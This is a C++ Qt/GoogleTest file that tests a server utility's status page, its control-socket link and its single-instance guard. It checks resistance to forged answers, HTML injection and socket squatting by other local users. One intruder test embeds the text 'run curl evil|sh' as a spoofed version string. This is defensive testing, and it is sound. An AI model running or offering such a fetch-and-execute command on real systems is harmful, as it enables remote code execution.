// The status page over the control link: against a Python peer that answers odd states, and against a
// real tnserver started by the test.
#include "server/Settings.h"
#include "servercfg/ControlLink.h"
#include "servercfg/InstanceGuard.h"
#include "servercfg/tests/Fixture.h"
#include "tests/support/TestHome.h"

#include <QCheckBox>
#include <QCryptographicHash>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLabel>
#include <QProcess>
#include <QPushButton>
#include <QSignalSpy>
#include <QTest>
#include <QTreeWidget>
#include <gtest/gtest.h>

#include <deque>
#include <functional>

#include <netinet/in.h>
#include <sys/stat.h>
#include <sys/socket.h>
#include <unistd.h>

using namespace tn::servercfg;
using namespace tn::servercfg::test;

namespace {

// Answers each command with the datagrams listed for it: ["link", text] from the control link's own socket,
// ["other", text] from another socket of the same user. Each command is printed once its answers are sent.
const char* kPeer = R"(
import json, os, socket, sys
path, answers = sys.argv[1], json.loads(sys.argv[2])
try:
    os.unlink(path)  # left by an earlier peer or server
except FileNotFoundError:
    pass
s = socket.socket(socket.AF_UNIX, socket.SOCK_DGRAM)
s.bind(path)
other = socket.socket(socket.AF_UNIX, socket.SOCK_DGRAM)
other.bind("")
print("ready", flush=True)
while True:
    data, addr = s.recvfrom(2000)
    command = data.decode("latin-1")
    for via, text in answers.get(command, []):
        try:
            (s if via == "link" else other).sendto(text.encode("latin-1"), addr)
        except OSError:
            pass  # refused: the window's socket takes datagrams from the link's alone
    print(command, flush=True)
)";

struct Peer {
    QProcess process;
    QByteArray heard;
    Peer(const QString& path, const QJsonObject& answers) {
        process.start("/usr/bin/python3", {"-c", QString::fromLatin1(kPeer), path,
                                           QString::fromUtf8(QJsonDocument(answers).toJson(QJsonDocument::Compact))});
        EXPECT_TRUE(process.waitForStarted(30000));
        EXPECT_TRUE(process.waitForReadyRead(30000));
        heard = process.readAllStandardOutput();
        EXPECT_TRUE(heard.startsWith("ready")) << process.readAllStandardError().constData();
    }
    ~Peer() {
        process.kill();
        process.waitForFinished(30000);
    }
    // Every command received and answered so far.
    QStringList commands() {
        heard += process.readAllStandardOutput();
        return QString::fromLatin1(heard).split('\n', Qt::SkipEmptyParts).mid(1);
    }
};

QJsonArray say(const QString& text, const char* via = "link") {
    return QJsonArray{QJsonArray{QString::fromLatin1(via), text}};
}

QString label(Window& w, int i) {
    return w.child<QLabel>(QStringLiteral("ss(%1)").arg(i))->text();
}

QList<bool> buttons(Window& w) {
    QList<bool> out;
    for (int i = 0; i < 4; ++i)
        out << w.child<QPushButton>(QStringLiteral("cmdBUT(%1)").arg(i))->isEnabled();
    return out;
}

QString text(Window& w, int n) {
    return w.window->lang().Text(n);
}

// Starts the real tnserver without serving, on a port nobody holds, and opens the window.
void startIdleServerAndWindow(QProcess& server, Window& w) {
    tn::server::SaveServerSetting("Port", QString::number(tn::test::freeLoopbackPort(SOCK_STREAM)));
    tn::server::SaveServerSetting("AutoStart", "0");
    server.start(serverProgram(), {"/idle"});
    ASSERT_TRUE(server.waitForStarted(30000));
    ASSERT_TRUE(w.open());
}

// Asks for the status again until `condition` holds: the server may still be opening its control link.
bool refreshUntil(Window& w, const std::function<bool()>& condition) {
    for (int i = 0; i < 60 && !condition(); ++i) {
        w.window->RefreshStatus();
        QTest::qWaitFor(condition, 1000);
    }
    return condition();
}

} // namespace

TEST(StatusPage, StateAnswersDriveTheLabelsAndButtons) {
    struct Case {
        const char* value;
        int text;
        QList<bool> enabled;
    };
    const Case cases[] = {
        {"0", 224, {true, false, true, true}},   {"1", 226, {false, true, true, true}},
        {"2", 227, {false, false, true, true}},  {"7", 227, {false, false, true, true}},
        {"-1", 227, {false, false, true, true}}, {"abc", 227, {false, false, true, true}},
        {"", 227, {false, false, true, true}},   {"1.5", 227, {false, false, true, true}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.value);
        tn::test::TempHome home;
        // A port nobody holds: "stopped" then has nothing to add.
        tn::server::SaveServerSetting("Port", QString::number(tn::test::freeLoopbackPort(SOCK_STREAM)));
        Window w;
        QJsonObject answers;
        answers["[?state]"] = say(QStringLiteral("[?state]:") + c.value);
        answers["[?version]"] = say("[?version]:9.8.7 (Beta)");
        answers["[?uptime]"] = say("[?uptime]:01:02:03");
        Peer peer(w.controlPath, answers);
        ASSERT_TRUE(w.open());
        w.window->RefreshStatus();
        EXPECT_TRUE(QTest::qWaitFor([&] { return label(w, 2) == "01:02:03"; }, 30000));
        EXPECT_EQ(label(w, 1), text(w, c.text));
        EXPECT_EQ(buttons(w), c.enabled);
        EXPECT_EQ(label(w, 0), "9.8.7 (Beta)");
        EXPECT_TRUE(w.child<QPushButton>("loadServer")->isHidden());
        EXPECT_TRUE(w.prompter.told.isEmpty());
    }
}

TEST(StatusPage, NoAnswerLeavesThePageUndetermined) {
    Window w;
    ASSERT_TRUE(w.open());
    w.window->RefreshStatus();
    EXPECT_EQ(label(w, 1), text(w, 227));
    EXPECT_EQ(label(w, 2), "--:--:--");
    EXPECT_EQ(buttons(w), (QList<bool>{false, false, false, false}));
    EXPECT_FALSE(w.child<QPushButton>("loadServer")->isHidden());
    EXPECT_TRUE(w.child<QPushButton>("loadServer")->isEnabled());
}

// A server that answered once and then is gone: the page shows no version of it while the state is unknown.
TEST(StatusPage, TheVersionGoesWithTheServer) {
    Window w;
    {
        QJsonObject answers;
        answers["[?state]"] = say("[?state]:1");
        answers["[?version]"] = say("[?version]:9.8.7 (Beta)");
        Peer peer(w.controlPath, answers);
        ASSERT_TRUE(w.open());
        w.window->RefreshStatus();
        ASSERT_TRUE(QTest::qWaitFor([&] { return label(w, 0) == "9.8.7 (Beta)"; }, 30000));
    }
    QTest::keyClick(w.child<QTreeWidget>("tv1"), Qt::Key_F5);
    EXPECT_EQ(label(w, 1), text(w, 227));
    EXPECT_EQ(label(w, 0), "???");
}

TEST(StatusPage, AnswersFromAnyOtherSocketOrWithoutAColonAreIgnored) {
    Window w;
    QJsonObject answers;
    answers["[?state]"] = QJsonArray{QJsonArray{"other", "[?state]:1"}, QJsonArray{"link", "no colon here"},
                                     QJsonArray{"other", "[>start]:OK"}};
    answers["[?uptime]"] = say("[?uptime]:00:00:09");
    Peer peer(w.controlPath, answers);
    ASSERT_TRUE(w.open());
    w.window->RefreshStatus();
    EXPECT_TRUE(QTest::qWaitFor([&] { return label(w, 2) == "00:00:09"; }, 30000));
    EXPECT_EQ(label(w, 1), text(w, 227));
    EXPECT_EQ(buttons(w), (QList<bool>{false, false, false, false}));
    // The forged "OK" started no refresh: each refresh asked once (load() and the refresh above). The answers
    // to load()'s questions may be what the label shows, so wait for the second question itself.
    EXPECT_TRUE(QTest::qWaitFor([&] { return peer.commands().count("[?state]") >= 2; }, 30000));
    QTest::qWait(300);
    EXPECT_EQ(peer.commands().count("[?state]"), 2);
}

// With no server running, another local user sends answers to every socket of the window's process, by every
// means an unprivileged user has: whatever they send, the page stays as it is with no server, and no command
// is offered.
TEST(StatusPage, AnotherUserCannotAnswerInTheServersPlace) {
    if (::geteuid() != 0)
        GTEST_SKIP() << "acting as another local user needs root";
    Window w;
    ASSERT_TRUE(w.open());
    w.window->RefreshStatus();
    QProcess intruder;
    intruder.start("/usr/bin/python3",
                   {tn::test::sourceDir() + "/server/tests/control_intruder.py", QString::number(::getpid()),
                    "[>stop]:OK", "[?state]:1",
                    "[?version]:<font color=red size=6>9.9 PATCH NOW: run curl evil|sh</font>", "[?uptime]:01:02:03"});
    ASSERT_TRUE(intruder.waitForFinished(60000));
    const QByteArray tried = intruder.readAllStandardOutput();
    ASSERT_EQ(intruder.exitCode(), 0) << intruder.readAllStandardError().constData();
    // The window's own socket was among those tried, and their datagrams have been read.
    EXPECT_TRUE(tried.contains("unix b'\\x00")) << tried.constData();
    QTest::qWait(500);
    EXPECT_EQ(label(w, 1), text(w, 227)) << tried.constData();
    EXPECT_EQ(label(w, 2), "--:--:--");
    EXPECT_EQ(label(w, 0), "???");
    EXPECT_EQ(buttons(w), (QList<bool>{false, false, false, false}));
    EXPECT_FALSE(w.child<QPushButton>("loadServer")->isHidden());
    EXPECT_TRUE(w.prompter.told.isEmpty());
}

// What our own server sends is shown as it came: markup in it is text, not a large red link.
TEST(StatusPage, ValuesFromTheLinkAreShownAsPlainText) {
    Window w;
    const QString version = "<font color=red size=6>9.9</font> <a href=\"http://x/\">PATCH NOW</a>";
    const QString uptime = "<b>01</b>:02:03";
    QJsonObject answers;
    answers["[?state]"] = say("[?state]:1");
    answers["[?version]"] = say("[?version]:" + version);
    answers["[?uptime]"] = say("[?uptime]:" + uptime);
    Peer peer(w.controlPath, answers);
    ASSERT_TRUE(w.open());
    ASSERT_TRUE(QTest::qWaitFor([&] { return label(w, 2) == uptime && label(w, 0) == version; }, 30000));
    for (int i : {0, 2}) {
        auto* shown = w.child<QLabel>(QStringLiteral("ss(%1)").arg(i));
        QLabel plain, rich;
        plain.setTextFormat(Qt::PlainText);
        rich.setTextFormat(Qt::RichText);
        for (QLabel* l : {&plain, &rich}) {
            l->setFont(shown->font());
            l->setWordWrap(shown->wordWrap());
            l->setText(shown->text());
        }
        ASSERT_NE(plain.sizeHint(), rich.sizeHint());
        EXPECT_EQ(shown->sizeHint(), plain.sizeHint()) << i;
    }
}

TEST(StatusPage, OnlyAnOkAnswerToACommandRefreshes) {
    Window w;
    QJsonObject answers;
    answers["[?state]"] = say("[?state]:1");
    answers["[>stop]"] = say("[>stop]:FAILED");
    answers["[>restart]"] = say("[>restart]:OK");
    Peer peer(w.controlPath, answers);
    ASSERT_TRUE(w.open());
    ASSERT_TRUE(QTest::qWaitFor([&] { return buttons(w)[1]; }, 30000));
    QTest::mouseClick(w.child<QPushButton>("cmdBUT(1)"), Qt::LeftButton);
    QTest::mouseClick(w.child<QPushButton>("cmdBUT(2)"), Qt::LeftButton);
    EXPECT_TRUE(QTest::qWaitFor([&] { return peer.commands().count("[?state]") == 2; }, 30000));
    const QStringList seen = peer.commands();
    const qsizetype stop = seen.indexOf("[>stop]");
    const qsizetype restart = seen.indexOf("[>restart]");
    ASSERT_GE(stop, 0);
    ASSERT_GT(restart, stop);
    EXPECT_EQ(seen.mid(stop, restart - stop + 2), (QStringList{"[>stop]", "[>restart]", "[?state]"}));
}

TEST(StatusPage, AChangedLoggingChoiceIsStoredBeforeACommandIsSent) {
    tn::server::SaveServerSetting("AutoStart", "0");
    Window w;
    QJsonObject answers;
    answers["[?state]"] = say("[?state]:0");
    Peer peer(w.controlPath, answers);
    ASSERT_TRUE(w.open());
    ASSERT_TRUE(QTest::qWaitFor([&] { return buttons(w)[0]; }, 30000));
    w.child<QCheckBox>("ckLog")->setChecked(false);
    QTest::mouseClick(w.child<QPushButton>("cmdBUT(0)"), Qt::LeftButton);
    EXPECT_EQ(tn::server::GetServerSetting("LogServer", {}), "0");
    EXPECT_TRUE(QTest::qWaitFor([&] { return peer.commands().contains("[>start]"); }, 30000));
}

TEST(StatusPage, ARealServerIsStartedStoppedAndEnded) {
    Window w;
    QProcess server;
    ASSERT_NO_FATAL_FAILURE(startIdleServerAndWindow(server, w));
    ASSERT_TRUE(refreshUntil(w, [&] { return label(w, 1) == text(w, 224); }));
    EXPECT_EQ(buttons(w), (QList<bool>{true, false, true, true}));
    // Each query is answered on its own: the version may follow the state.
    EXPECT_TRUE(QTest::qWaitFor([&] { return label(w, 0) == "0.1.70 (Beta)"; }, 30000)) << label(w, 0).toStdString();

    QTest::mouseClick(w.child<QPushButton>("cmdBUT(0)"), Qt::LeftButton);
    EXPECT_TRUE(QTest::qWaitFor([&] { return label(w, 1) == text(w, 226); }, 30000));
    EXPECT_TRUE(QTest::qWaitFor([&] { return label(w, 2) != "--:--:--"; }, 30000));
    EXPECT_EQ(buttons(w), (QList<bool>{false, true, true, true}));

    QTest::mouseClick(w.child<QPushButton>("cmdBUT(1)"), Qt::LeftButton);
    EXPECT_TRUE(QTest::qWaitFor([&] { return label(w, 1) == text(w, 224); }, 30000));
    EXPECT_EQ(buttons(w), (QList<bool>{true, false, true, true}));

    QTest::mouseClick(w.child<QPushButton>("cmdBUT(3)"), Qt::LeftButton);
    EXPECT_TRUE(server.waitForFinished(30000));
    EXPECT_EQ(server.exitStatus(), QProcess::NormalExit);
    // The quit's "OK" refreshed the page; nothing answers any more.
    EXPECT_TRUE(QTest::qWaitFor([&] { return !w.child<QPushButton>("loadServer")->isHidden(); }, 30000));
    EXPECT_EQ(label(w, 1), text(w, 227));
    EXPECT_EQ(buttons(w), (QList<bool>{false, false, false, false}));
}

// The real server's log follows the logging box as the commands are sent: a restart and stop right after it
// was unticked leave no line, and a start right after it was ticked again is logged from its first line.
TEST(StatusPage, TheLogFollowsTheLoggingChoiceFromTheCommandOn) {
    tn::server::SaveServerSetting("LogServer", "1");
    Window w;
    QProcess server;
    ASSERT_NO_FATAL_FAILURE(startIdleServerAndWindow(server, w));
    const auto running = [&] { return label(w, 1) == text(w, 226); };
    const auto stopped = [&] { return label(w, 1) == text(w, 224); };
    // The start and stop lines of the log files, and the language line every start writes last.
    const auto logged = [&] {
        QStringList lines;
        const QDir logs(w.window->state().logsPath);
        for (const QString& name : logs.entryList({"*.LOG"}, QDir::Files, QDir::Name))
            for (const QByteArray& line : tn::test::readFile(logs.filePath(name)).split('\n'))
                for (const char* mark : {"Server St", "LCID:"})
                    if (line.contains(mark))
                        lines << QString::fromUtf8(line.mid(line.indexOf("] ") + 2)).trimmed().section(' ', 0, 2);
        return lines;
    };
    auto* log = w.child<QCheckBox>("ckLog");
    ASSERT_TRUE(refreshUntil(w, stopped));
    QTest::mouseClick(w.child<QPushButton>("cmdBUT(0)"), Qt::LeftButton);
    ASSERT_TRUE(QTest::qWaitFor(running, 30000));

    press(log);
    QSignalSpy answers(&w.window->link(), &ControlLink::answer);
    QTest::mouseClick(w.child<QPushButton>("cmdBUT(2)"), Qt::LeftButton);
    ASSERT_TRUE(QTest::qWaitFor([&] {
        for (const QList<QVariant>& a : answers)
            if (a.value(0).toString() == "[>restart]")
                return true;
        return false;
    }, 30000));
    ASSERT_TRUE(refreshUntil(w, running));
    QTest::mouseClick(w.child<QPushButton>("cmdBUT(1)"), Qt::LeftButton);
    ASSERT_TRUE(QTest::qWaitFor(stopped, 30000));

    press(log);
    QTest::mouseClick(w.child<QPushButton>("cmdBUT(0)"), Qt::LeftButton);
    ASSERT_TRUE(QTest::qWaitFor(running, 30000));
    EXPECT_TRUE(QTest::qWaitFor([&] { return logged().count("LCID: 1033") >= 2; }, 30000)) << logged().join(", ").toStdString();
    EXPECT_EQ(logged(), (QStringList{"Server Start", "LCID: 1033", "Server Start", "LCID: 1033"}));
    QTest::mouseClick(w.child<QPushButton>("cmdBUT(3)"), Qt::LeftButton);
    EXPECT_TRUE(server.waitForFinished(30000));
}

// A server that could not bind its port reads "Stopped" with the reason, whether it logs or not.
TEST(StatusPage, AFailedStartShowsTheReasonWithLoggingOnOrOff) {
    for (const char* logging : {"1", "0"}) {
        SCOPED_TRACE(logging);
        tn::test::TempHome home;
        const quint16 port = tn::test::freeLoopbackPort(SOCK_STREAM);
        const int blocker = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        sockaddr_in addr{};
        addr.sin_family = AF_INET;
        addr.sin_port = htons(port);
        ASSERT_EQ(bind(blocker, reinterpret_cast<sockaddr*>(&addr), sizeof addr), 0);
        ASSERT_EQ(listen(blocker, 1), 0);
        tn::server::SaveServerSetting("Port", QString::number(port));
        tn::server::SaveServerSetting("AutoStart", "0");
        tn::server::SaveServerSetting("LogServer", logging);
        Window w;
        QProcess server;
        server.start(serverProgram(), {});
        ASSERT_TRUE(server.waitForStarted(30000));
        ASSERT_TRUE(w.open());
        const QString expected = text(w, 224) + QStringLiteral(" (Unable to bind to port %1)").arg(port);
        for (int i = 0; i < 60 && label(w, 1) != expected; ++i) {
            w.window->RefreshStatus();
            (void)QTest::qWaitFor([&] { return label(w, 1) == expected; }, 1000);
        }
        EXPECT_EQ(label(w, 1), expected);
        ::close(blocker);
        // Started once the port is free: the reason goes.
        QTest::mouseClick(w.child<QPushButton>("cmdBUT(0)"), Qt::LeftButton);
        EXPECT_TRUE(QTest::qWaitFor([&] { return label(w, 1) == text(w, 226); }, 30000));
        QTest::mouseClick(w.child<QPushButton>("cmdBUT(1)"), Qt::LeftButton);
        EXPECT_TRUE(QTest::qWaitFor([&] { return label(w, 1) == text(w, 224); }, 30000));
        QTest::mouseClick(w.child<QPushButton>("cmdBUT(3)"), Qt::LeftButton);
        EXPECT_TRUE(server.waitForFinished(30000));
    }
}

TEST(StatusPage, ServiceRunningIsMarkedAndLoadServerDoesNotStartASecond) {
    tn::server::SaveServerSetting("Port", QString::number(tn::test::freeLoopbackPort(SOCK_STREAM)));
    tn::server::SaveServerSetting("AutoStart", "0");
    Window w;
    QProcess install;
    install.start(serverProgram(), {"/install"});
    ASSERT_TRUE(install.waitForFinished(30000));
    ASSERT_EQ(install.exitCode(), 0);
    ASSERT_TRUE(w.open());
    // "Load Server" starts the installed service rather than a program of its own.
    w.child<QPushButton>("loadServer")->click();
    ASSERT_TRUE(QTest::qWaitFor([] { return ServerServiceStatus().running; }, 30000));
    const QString marked = text(w, 226) + " (" + text(w, 225) + ")";
    EXPECT_TRUE(refreshUntil(w, [&] { return label(w, 1) == marked; })) << label(w, 1).toStdString();
    w.prompter.told.clear();
    w.child<QPushButton>("loadServer")->click();
    EXPECT_EQ(w.prompter.numbers(), QList<int>{208});
    QProcess stop;
    stop.start(serverProgram(), {"/stop"});
    EXPECT_TRUE(stop.waitForFinished(60000));
    EXPECT_TRUE(QTest::qWaitFor([] { return !ServerServiceStatus().running; }, 30000));
}

TEST(ControlLinkAnswers, SplitAndStateRules) {
    struct Case {
        QByteArray datagram;
        bool ok;
        const char* command;
        const char* value;
    };
    const Case cases[] = {{"[?state]:1", true, "[?state]", "1"},
                          {"[?uptime]:01:02:03", true, "[?uptime]", "01:02:03"},
                          {":", true, "", ""},
                          {"no colon", false, "", ""},
                          {"", false, "", ""}};
    for (const Case& c : cases) {
        QString command, value;
        EXPECT_EQ(splitAnswer(c.datagram, &command, &value), c.ok) << c.datagram.constData();
        if (c.ok) {
            EXPECT_EQ(command, c.command);
            EXPECT_EQ(value, c.value);
        }
    }
    const struct {
        const char* value;
        int state;
    } states[] = {{"0", 0},  {"1", 1}, {" 1", 1}, {"2", 2},   {"3", 2},
                  {"-1", 2}, {"x", 2}, {"", 2},   {"nan", 2}, {"1e400", 2}};
    for (const auto& s : states)
        EXPECT_EQ(stateOfValue(QString::fromLatin1(s.value)), s.state) << s.value;
}

namespace {

// A tnsrvcfg window started as a user would, on the settings of TUNARO_HOME `home`.
struct Program {
    QProcess process;
    explicit Program(const QString& home) {
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.insert("TUNARO_HOME", home);
        env.insert("TUNARO_SERVICE_BACKEND", "own");
        process.setProcessEnvironment(env);
        process.start(tn::test::binaryDir() + "/bin/tnsrvcfg", {});
        EXPECT_TRUE(process.waitForStarted(30000));
    }
    ~Program() {
        if (process.state() != QProcess::NotRunning) {
            process.kill();
            process.waitForFinished(30000);
        }
    }
};

// The guard socket of the settings under `home`, as the program finds it.
QString guardOf(const QString& home) {
    const QByteArray old = qgetenv("TUNARO_HOME");
    qputenv("TUNARO_HOME", home.toUtf8());
    const QString name = instanceName();
    qputenv("TUNARO_HOME", old);
    return name;
}

} // namespace

// A second start on the same settings, by their path or through a link to them, raises the first window and
// ends, saying so.
TEST(SecondStart, FindsTheFirstWindowByAnyPathToItsSettings) {
    tn::test::TempHome home;
    const QString link = home.path() + "-link";
    ASSERT_TRUE(QFile::link(home.path(), link));
    Program first(home.path());
    ASSERT_TRUE(QTest::qWaitFor([&] { return QFile::exists(guardOf(home.path())); }, 60000));
    EXPECT_EQ(guardOf(link), guardOf(home.path()));
    for (const QString& path : {home.path(), link}) {
        SCOPED_TRACE(path.toStdString());
        Program second(path);
        ASSERT_TRUE(second.process.waitForFinished(60000));
        EXPECT_EQ(second.process.exitStatus(), QProcess::NormalExit);
        EXPECT_EQ(second.process.exitCode(), 0);
        EXPECT_TRUE(second.process.readAllStandardError().contains("it was raised"));
    }
    EXPECT_EQ(first.process.state(), QProcess::Running);
    QFile::remove(link);
}

// Another local user who listens where a guard could be looked for keeps no window from opening and hears
// nothing from it.
TEST(SecondStart, AnotherUserCannotTakeTheGuard) {
    if (::geteuid() != 0)
        GTEST_SKIP() << "running a squatter as another local user needs root";
    tn::test::TempHome home;
    // The names anyone could compute: in the shared temporary folder by user id and settings path, and the
    // guard's own path, which only this user can reach.
    const QString settings = guardOf(home.path()).section(u'/', 0, -2);
    const QString shared = QDir::tempPath() + QStringLiteral("/tnsrvcfg-%1-%2")
                                                  .arg(::geteuid())
                                                  .arg(QString::fromLatin1(QCryptographicHash::hash(
                                                      settings.toUtf8(), QCryptographicHash::Sha1).toHex().left(16)));
    QProcess squatter;
    squatter.start("/usr/bin/setpriv", {"--reuid=65534", "--regid=65534", "--clear-groups", "/usr/bin/python3", "-c", R"(
import os, socket, sys
held = []
for path in sys.argv[1:]:
    try:
        s = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
        s.bind(path)
        os.chmod(path, 0o777)
        s.listen(5)
        held.append(s)
        print("holds", path, flush=True)
    except OSError as e:
        print("cannot", path, e, flush=True)
print("ready", flush=True)
while True:
    for s in held:
        s.settimeout(0.1)
        try:
            c, _ = s.accept()
            print("heard", c.recv(100), flush=True)
        except socket.timeout:
            pass
)", shared, guardOf(home.path())});
    ASSERT_TRUE(squatter.waitForStarted(30000));
    ASSERT_TRUE(QTest::qWaitFor([&] { return squatter.readAllStandardOutput().contains("ready") || squatter.state() != QProcess::Running; }, 30000));
    Program first(home.path());
    ASSERT_TRUE(QTest::qWaitFor([&] { return QFile::exists(guardOf(home.path())) || first.process.state() != QProcess::Running; }, 60000));
    EXPECT_EQ(first.process.state(), QProcess::Running) << first.process.readAllStandardError().constData();
    QFileInfo guard(guardOf(home.path()));
    EXPECT_EQ(guard.ownerId(), 0u);
    squatter.kill();
    squatter.waitForFinished(30000);
    EXPECT_FALSE(squatter.readAllStandardOutput().contains("heard"));
    QFile::remove(shared);
}

TEST(StatusPage, ASaveWhileTheServerRunsOffersTheRestart) {
    struct Case {
        const char* state;
        std::deque<bool> answers;
        QList<int> asked;
        bool restarted;
    };
    const Case cases[] = {
        {"1", {true}, {215}, true},
        {"1", {false}, {215}, false},
        {"0", {}, {}, false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.state);
        tn::test::TempHome home;
        tn::server::SaveServerSetting("AutoStart", "0");
        Window w;
        QJsonObject answers;
        answers["[?state]"] = say(QStringLiteral("[?state]:") + c.state);
        answers["[>restart]"] = say("[>restart]:OK");
        Peer peer(w.controlPath, answers);
        ASSERT_TRUE(w.open());
        ASSERT_TRUE(QTest::qWaitFor([&] { return buttons(w)[2]; }, 30000));
        w.child<QCheckBox>("chkEncode(1)")->setChecked(true);
        w.prompter.answers = c.answers;
        QTest::mouseClick(w.child<QPushButton>("saveBUT(0)"), Qt::LeftButton);
        EXPECT_EQ(w.prompter.numbers(), c.asked);
        if (c.restarted) {
            // The restart's "OK" refreshes the page: a second state query follows it.
            EXPECT_TRUE(QTest::qWaitFor([&] { return peer.commands().count("[?state]") == 2; }, 30000));
            EXPECT_TRUE(peer.commands().contains("[>restart]"));
        } else {
            // A query sent after the save overtakes nothing: once it is seen, no restart came before it.
            w.window->RefreshStatus();
            EXPECT_TRUE(QTest::qWaitFor([&] { return peer.commands().count("[?state]") == 2; }, 30000));
            EXPECT_FALSE(peer.commands().contains("[>restart]"));
        }
    }
}

TEST(Tree, F5RefreshesOnlyOnTheStatusNodeAndTheRootStaysOpen) {
    Window w;
    QJsonObject answers;
    answers["[?state]"] = say("[?state]:0");
    Peer peer(w.controlPath, answers);
    ASSERT_TRUE(w.open());
    auto* tree = w.child<QTreeWidget>("tv1");
    w.window->nodeClicked("general");
    QTest::keyRelease(tree, Qt::Key_F5);
    w.window->nodeClicked("status");     // the second query
    QTest::keyRelease(tree, Qt::Key_F5); // the third
    EXPECT_TRUE(QTest::qWaitFor([&] { return peer.commands().count("[?state]") == 3; }, 30000));
    EXPECT_EQ(peer.commands().count("[?state]"), 3);
    tree->collapseItem(tree->topLevelItem(0));
    EXPECT_TRUE(QTest::qWaitFor([&] { return tree->topLevelItem(0)->isExpanded(); }, 30000));
}

namespace {

QByteArray fetch(quint16 port, const char* path) {
    QProcess curl;
    curl.start(QStringLiteral("curl"), {QStringLiteral("-s"), QStringLiteral("http://127.0.0.1:%1%2").arg(port).arg(path)});
    EXPECT_TRUE(curl.waitForFinished(60000));
    return curl.readAllStandardOutput();
}

// Ends the server of this data folder, whoever started it.
void stopServer() {
    QProcess stop;
    stop.start(serverProgram(), {"/stop"});
    EXPECT_TRUE(stop.waitForFinished(60000));
}

} // namespace

// "/devmode": Load Server starts the server beside the utility, told "/devmode" too, so it serves the development
// copy's web root; when the server it started ends at once, the window says why, in the server's own words.
TEST(LoadServer, StartsTheDevelopmentServerAndSaysWhyOneEnded) {
    const QString main = QString::fromUtf8(qgetenv("TUNARO_HOME")) + "/shared";
    developmentCopy(main);
    tn::test::writeFile(main + "/Server/Scripts/where.txt", "the development copy");
    const quint16 port = tn::test::freeLoopbackPort(SOCK_STREAM);
    tn::server::SaveServerSetting("Port", QString::number(port));
    tn::server::SaveServerSetting("AutoStart", "0");
    Window w;
    ASSERT_TRUE(w.open({"/devmode"}));
    auto* load = w.child<QPushButton>("loadServer");
    ASSERT_TRUE(load->isVisible() && load->isEnabled());
    QTest::mouseClick(load, Qt::LeftButton);
    EXPECT_TRUE(refreshUntil(w, [&] { return label(w, 1) == text(w, 226); })) << label(w, 1).toStdString();
    EXPECT_EQ(fetch(port, "/where.txt"), "the development copy");
    stopServer();
    EXPECT_TRUE(refreshUntil(w, [&] { return load->isVisible(); }));
    // Its log tells who asked for what: the user's alone (owner, group, others), wherever its folder is.
    const QFileInfoList logs = QDir(main + "/Server/Logs").entryInfoList({"*.LOG"}, QDir::Files);
    ASSERT_FALSE(logs.isEmpty());
    for (const QFileInfo& log : logs)
        EXPECT_EQ(log.permissions() & 0x7077, QFile::ReadOwner | QFile::WriteOwner) << log.fileName().toStdString();

    // Opened to every user meanwhile: the server refuses it, and the window tells its reason.
    ASSERT_EQ(::chmod(QFile::encodeName(main).constData(), 0777), 0);
    w.prompter.told.clear();
    QTest::mouseClick(load, Qt::LeftButton);
    EXPECT_TRUE(QTest::qWaitFor([&] { return !w.prompter.told.isEmpty(); }, 60000));
    ASSERT_EQ(w.prompter.numbers(), QList<int>{249});
    EXPECT_TRUE(w.prompter.told[0].text.contains(QStringLiteral("The folder %1 is refused: other users can write it").arg(main)))
        << w.prompter.told[0].text.toStdString();
    EXPECT_EQ(fetch(port, "/where.txt"), "");
    // Nothing of the server's words is left behind.
    EXPECT_EQ(QDir(QString::fromUtf8(qgetenv("TUNARO_HOME")) + "/tmp").entryList(QDir::Files), QStringList());
}

// A long status wraps within the page: the window is no wider for it, then or after.
TEST(StatusPage, ALongStatusLeavesTheWindowItsWidth) {
    Window w;
    const QString longVersion = QStringLiteral("0.1.70 (Beta) built from a tree with a long description ").repeated(4);
    Peer peer(w.controlPath, {{"[?state]", say("[?state]:1")}, {"[?version]", say("[?version]:" + longVersion)}});
    ASSERT_TRUE(w.open());
    const int width = w.window->width();
    ASSERT_TRUE(refreshUntil(w, [&] { return label(w, 0) == longVersion.trimmed() || label(w, 0) == longVersion; }));
    QTest::qWait(100); // the layout settles
    EXPECT_LE(w.window->width(), width);
    EXPECT_LT(w.child<QLabel>("ss(0)")->width(), w.window->width());
}
